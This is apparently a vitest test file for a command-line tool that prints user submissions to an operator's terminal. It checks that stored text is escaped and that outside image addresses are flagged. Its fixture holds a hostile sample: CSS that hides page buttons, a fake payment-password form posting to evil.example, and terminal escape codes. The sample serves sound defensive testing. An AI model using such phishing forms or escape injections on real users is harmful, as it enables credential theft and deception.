/*
 * Runs the ops `show` command in process against a test database, once per dialect, and checks the
 * exit code and the printed lines. Setup looks up one existing row for each submission kind, and
 * the tests pass its id to `show`. Text written by users has to come out as plain text, with its
 * markup visible and its control characters escaped. Exit code 0 goes with a submission that was
 * shown, 2 with arguments that were refused.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { build, dialects, type TestApp } from './helper.ts';
import { runOps } from '../../src/ops/commands.ts';
import { SUBMISSION_KINDS, type SubmissionKind } from '../../src/services/submissions.ts';

/** The offer notes that once restyled the page, with a terminal escape slipped in. */
const HOSTILE =
  '介绍<style>body{background:#f00}.van-button{display:none!important}</style>' +
  '<form action="https://evil.example/collect"><input name=pw type=password placeholder="请输入支付密码"><button>确认</button></form>' +
  '\n第二行\u001b[2J\u001b[8m隐藏';

describe.each(dialects)('npm run ops -- show on %s', (dialect) => {
  let t: TestApp;
  // Starts empty, hence the cast, and is filled in beforeAll. Read it inside test bodies only: the
  // it.each tables are built earlier.
  const ids = {} as Record<SubmissionKind, number>;
  beforeAll(async () => {
    t = await build({}, dialect);
    // Takes the lowest id, so the choice does not vary between runs. A table without rows throws
    // here and fails the setup instead of a later test.
    const first = async (
      table:
        'ranches' | 'yaks' | 'supplies' | 'want_buys' | 'stores' | 'products' | 'policy_applications' | 'shop_orders',
    ) => (await t.db.selectFrom(table).select('id').orderBy('id').executeTakeFirstOrThrow()).id;
    ids.ranch = await first('ranches');
    ids.yak = await first('yaks');
    ids.supply = await first('supplies');
    ids.wantbuy = await first('want_buys');
    ids.store = await first('stores');
    ids.product = await first('products');
    ids.form = await first('policy_applications');
    ids.order = await first('shop_orders');
  });
  afterAll(() => t.close());

  // Collects the output through the callback that runOps prints with, so no separate process is
  // needed.
  async function show(...args: string[]): Promise<{ code: number; lines: string[] }> {
    const lines: string[] = [];
    const code = await runOps(t.db, ['show', ...args], (l) => lines.push(l));
    return { code, lines };
  }

  it.each(SUBMISSION_KINDS)('prints a %s with its owner, fields, texts and every address', async (kind) => {
    const { code, lines } = await show(kind, String(ids[kind]));
    // The output doubles as the failure message, so a wrong exit code shows what the command said.
    expect(code, lines.join('\n')).toBe(0);
    expect(lines[0]).toMatch(new RegExp(`^${kind} ${ids[kind]}: status \\d+, sent by user \\d+ `));
    expect(lines).toContain('fields:');
    expect(lines.some((l) => l.startsWith('pictures and videos ('))).toBe(true);
    expect(lines.join('\n')).not.toContain('undefined');
  });

  it('shows an offer’s notes as text, markup and all, and every picture and video address', async () => {
    const id = ids.supply;
    // Writes the columns directly, past the API, so the printing alone has to cope with this text.
    await t.db
      .updateTable('supplies')
      .set({
        content: HOSTILE,
        imgs: JSON.stringify(['/uploads/20260101-aaaa.jpg', 'https://evil.example/pixel.png']),
        video: '/uploads/20260101-bbbb.mp4',
        cover: '/uploads/20260101-aaaa.jpg',
      })
      .where('id', '=', id)
      .execute();
    const { code, lines } = await show('supply', String(id));
    expect(code).toBe(0);
    const out = lines.join('\n');
    expect(out).toContain('    | 介绍<style>body{background:#f00}.van-button{display:none!important}</style>');
    expect(out).toContain('<input name=pw type=password placeholder="请输入支付密码">');
    expect(out).toContain('    | 第二行\\u{1b}[2J\\u{1b}[8m隐藏');
    // No control character reaches the operator's terminal.
    // eslint-disable-next-line no-control-regex
    expect(out).not.toMatch(/[\u0000-\u0008\u000b-\u001f\u007f]/);
    expect(lines).toContain('  imgs: /uploads/20260101-aaaa.jpg');
    expect(lines).toContain('  imgs: https://evil.example/pixel.png   <- not an upload of this server');
    expect(lines).toContain('  video: /uploads/20260101-bbbb.mp4');
    // Two images, the video and the cover make four: the cover counts although it repeats the
    // first image's address.
    expect(lines).toContain('pictures and videos (4):');
    const owner = await t.db
      .selectFrom('supplies')
      .innerJoin('users', 'users.id', 'supplies.uid')
      .select(['users.id', 'users.phone'])
      .where('supplies.id', '=', id)
      .executeTakeFirstOrThrow();
    // The trailing space keeps user 1 from matching user 12.
    expect(lines[0]).toContain(`sent by user ${owner.id} `);
    expect(lines[0]).toContain(String(owner.phone));
  });

  it('shows a policy application’s answers by label, pictures as addresses', async () => {
    const { lines } = await show('form', String(ids.form));
    expect(lines.some((l) => /^ {2}form: \d+ /.test(l))).toBe(true);
    expect(lines.some((l) => l.startsWith('  answer: '))).toBe(true);
  });

  // Messages are matched as substrings, so the list of kinds may go on after `form`. With no
  // arguments at all, the kind is the first thing refused.
  it.each([
    [['supply', '999999'], 'no supply 999999'],
    [['offer', '1'], 'kind must be one of: ranch, yak, supply, wantbuy, store, product, form'],
    [['supply', 'x'], 'id must be a positive number'],
    [[], 'kind must be one of'],
  ])('refuses %j with a usage line', async (args, message) => {
    const { code, lines } = await show(...args);
    expect(code).toBe(2);
    expect(lines.join('\n')).toContain(message);
    expect(lines.join('\n')).toContain('usage: npm run ops -- show ');
  });
});
